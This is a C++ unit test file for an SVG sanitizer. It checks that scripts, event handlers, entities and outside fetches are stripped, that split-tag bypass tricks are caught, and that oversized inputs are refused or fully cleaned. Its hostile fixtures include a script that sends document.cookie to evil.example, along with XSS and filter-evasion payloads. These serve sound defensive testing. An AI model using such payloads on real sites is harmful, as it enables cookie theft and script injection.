// The SVG cleaner: what a hostile logo loses, what a harmless one keeps, and that a text it
// cannot finish in time never comes back half-cleaned.
#include "server/svg_sanitizer.h"

#include <gtest/gtest.h>

using namespace groovra;

namespace {

// Turns a refusal into a visible text, so that it shows up in a failed comparison and cannot be
// mistaken for an empty result.
QString cleaned(const QString& text) { return SVGSanitizer::clean(text).value_or(QStringLiteral("<refused>")); }

}  // namespace

TEST(SVGSanitizer, HostileLogoLosesWhatRunsOrFetches) {
    // Mixes the spellings a parser has to cope with: upper and mixed case names, single, double
    // and missing quotes, blanks around "=" and before ">", and scripts that span lines. Harmless
    // neighbours such as settings and animateTransform stand beside the tags they resemble.
    const QString in = QStringLiteral(
        "<?xml version=\"1.0\"?>\n"
        "<!DOCTYPE svg [\n<!ENTITY boom \"x\">\n]>\n"
        "<?xml-stylesheet href=\"https://evil.example/a.css\"?>\n"
        "<SVG xmlns=\"http://www.w3.org/2000/svg\" onload=\"alert(1)\">\n"
        "<style>@import url(https://evil.example/b.css); .a{fill:url(#grad)} .b{background:url('https://evil.example/p.png')}</style>\n"
        "<Script type=\"text/javascript\">\nfetch('https://evil.example/?c='+document.cookie)\n</SCRIPT >\n"
        "<a href=\"https://evil.example/\" xlink:href='//evil.example/x'><text>go</text></a>\n"
        "<use href=\"#shape\"/><use xlink:href='#shape'/>\n"
        "<image href=\"data:image/png;base64,iVBORw0KGgo=\" src=\"http://evil.example/i.png\"/>\n"
        "<image href=\"data:image/svg+xml;base64,PHN2Zz4=\"/>\n"
        "<rect ONCLICK = 'x()' onmouseover=y() fill=\"red\"/>\n"
        "<foreignObject><iframe src=\"#\"></iframe></foreignObject>\n"
        "<animate attributeName=\"href\" to=\"javascript:alert(1)\"/><set attributeName=\"x\" to=\"1\"/>\n"
        "<animateTransform attributeName=\"transform\"/><settings/>\n"
        "<a href=\"JavaScript:alert(2)\">j</a><text>JAVASCRIPT:still text</text>\n"
        "</SVG>\n");
    const QString out = cleaned(in);
    // The search ignores case, so a differently spelled remnant is found as well. "<animate " and
    // "<set " end in a blank because animateTransform and settings are meant to stay.
    for (const char* gone : {"DOCTYPE", "ENTITY", "xml-stylesheet", "onload", "ONCLICK", "onmouseover", "@import",
                             "evil.example", "<script", "</script", "fetch(", "foreignObject", "iframe", "<animate ",
                             "<set ", "data:image/svg", "javascript:"}) {
        EXPECT_FALSE(out.contains(QLatin1String(gone), Qt::CaseInsensitive)) << gone << "\n" << out.toStdString();
    }
    // These are matched with their case, so what is kept must not be rewritten. Local "#"
    // references and the PNG data survive, an outside url() in a style becomes "none", and a
    // "javascript:" prefix goes even from plain text, leaving the words after it.
    for (const char* kept : {"<SVG xmlns=\"http://www.w3.org/2000/svg\">", "fill:url(#grad)", "background:none",
                             "<use href=\"#shape\"/>", "<use xlink:href='#shape'/>",
                             "<image href=\"data:image/png;base64,iVBORw0KGgo=\"/>", "<rect fill=\"red\"/>",
                             "<animateTransform attributeName=\"transform\"/>", "<settings/>", "<text>go</text>",
                             "<text>still text</text>"}) {
        EXPECT_TRUE(out.contains(QLatin1String(kept))) << kept << "\n" << out.toStdString();
    }
}

TEST(SVGSanitizer, PiecesJoinedByARemovalAreRemovedToo) {
    // Each input hides a forbidden piece inside the halves of another, so one pass of removals
    // would create what it was meant to remove. In "javajavascript:script:x", taking out the inner
    // "javascript:" leaves "javascript:x", and a further removal leaves "x". In the link, dropping
    // the inner href joins "hr" and "ef" into a new href, which has to go too.
    const struct {
        const char* in;
        // In the first two cases only the joined opening tag disappears: the text between the tags
        // stays, and so does a closing tag left without its partner.
        const char* out;
    } cases[] = {
        // the inner elements go, and the outer halves meet as a new opening tag
        {"<svg><scr<script></script>ipt>alert(1)</scr<script></script>ipt></svg>", "<svg>alert(1)</script></svg>"},
        {"<svg><scr<script>ipt>alert(1)</svg>", "<svg>alert(1)</svg>"},
        {"<svg><a hr href=\"x\"ef=\"https://evil.example/\">a</a></svg>", "<svg><a>a</a></svg>"},
        {"<svg><text>javajavascript:script:x</text></svg>", "<svg><text>x</text></svg>"},
        {"<svg><rect o onclick=\"a\"nclick=\"b\"/></svg>", "<svg><rect/></svg>"},
    };
    for (const auto& c : cases) EXPECT_EQ(cleaned(c.in), QString(c.out)) << c.in;
}

TEST(SVGSanitizer, HarmlessLogoComesBackAsItWas) {
    const QString logo = QStringLiteral(
        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
        "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" viewBox=\"0 0 10 10\">\n"
        "  <defs><linearGradient id=\"g\"><stop offset=\"0\" stop-color=\"#fff\"/></linearGradient></defs>\n"
        "  <path d=\"M0 0h10v10z\" fill=\"url(#g)\" data-name=\"Café – façade\"/>\n"
        "  <use xlink:href=\"#g\"/><text font-family=\"Inter\">Ünïcödé ✓ 東京</text>\n"
        "</svg>\n");
    // The text must come back character for character, with its line breaks, indentation, XML
    // declaration and non-ASCII letters.
    EXPECT_EQ(cleaned(logo), logo);
    // An empty text counts as cleaned, not refused; a refusal would read "<refused>" here.
    EXPECT_EQ(cleaned(QString()), QString());
}

// Inputs that make a backtracking matcher work for a long time: many openings that never
// close, and ambiguous runs with no end.
TEST(SVGSanitizer, PathologicalEightMegabytesAreRefusedOrCleanedNeverHalfDone) {
    const qsizetype size = 8'000'000;
    // Repeats the unit whole until the size is reached, so the last one may run slightly past it.
    // The svg element is left unclosed.
    const auto filled = [size](const QString& unit) {
        QString s = QStringLiteral("<svg>");
        while (s.size() < size) s += unit;
        return s;
    };
    const QString inputs[] = {
        filled(QStringLiteral("<script")),
        filled(QStringLiteral("<!DOCTYPE")),
        filled(QStringLiteral(" onx=")),
        filled(QStringLiteral(" href=\"")),
        filled(QStringLiteral("url(")),
        filled(QStringLiteral("<scr<script></script>ipt>")),
    };
    for (const QString& in : inputs) {
        // Uses the default time budget, so whether an input is cleaned or refused may depend on
        // the machine's speed. Both are accepted here; a half-cleaned text is not.
        const std::optional<QString> out = SVGSanitizer::clean(in);
        if (!out) continue;  // refused: fine
        // Cleaned: then all the way, so cleaning it again changes nothing.
        EXPECT_EQ(SVGSanitizer::clean(*out, 20 * SVGSanitizer::kBudgetSeconds), out) << in.left(40).toStdString();
    }
    // With no time at all, every one of them is refused rather than passed on.
    for (const QString& in : inputs) EXPECT_FALSE(SVGSanitizer::clean(in, 0.0).has_value());
}
